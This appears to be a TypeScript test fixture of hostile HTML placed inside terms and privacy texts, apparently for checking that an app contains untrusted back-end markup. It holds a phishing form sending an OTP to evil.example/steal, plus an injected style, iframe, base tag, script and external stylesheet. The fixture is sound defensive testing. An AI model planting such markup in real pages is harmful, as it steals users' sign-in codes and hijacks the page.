/**
 * Test mode only: back-end HTML that tries every way out of its box: a form asking for the sign-in
 * code, a style element restyling the app, a frame, a base address, a button, a script, and links
 * both into the app's own page and out to another site.
 */
export const hostileHtml =
  '<form action="https://evil.example/steal" method="post"><p>Re-enter your OTP</p>' +
  '<input name="otp" aria-label="OTP"><button type="submit">Confirm</button></form>' +
  '<style>body { background: rgb(255, 0, 0) !important } section { visibility: hidden !important }</style>' +
  '<iframe src="https://evil.example/" title="Elsewhere"></iframe>' +
  '<base href="https://evil.example/">' +
  '<script>window.__injected = 6</script>' +
  '<p>Read <a href="https://elsewhere.example/register">the register</a> or ' +
  '<a href="/__stub/reset">a link into the app</a>.</p>';

/** The terms and privacy texts with the hostile HTML in them. */
export const hostileTerms = {
  tnc: `<h2>Terms and Conditions</h2>${hostileHtml}`,
  privacyPolicy: `<h2>Privacy Policy</h2><p>Plain words.</p><link rel="stylesheet" href="https://evil.example/x.css">`,
};
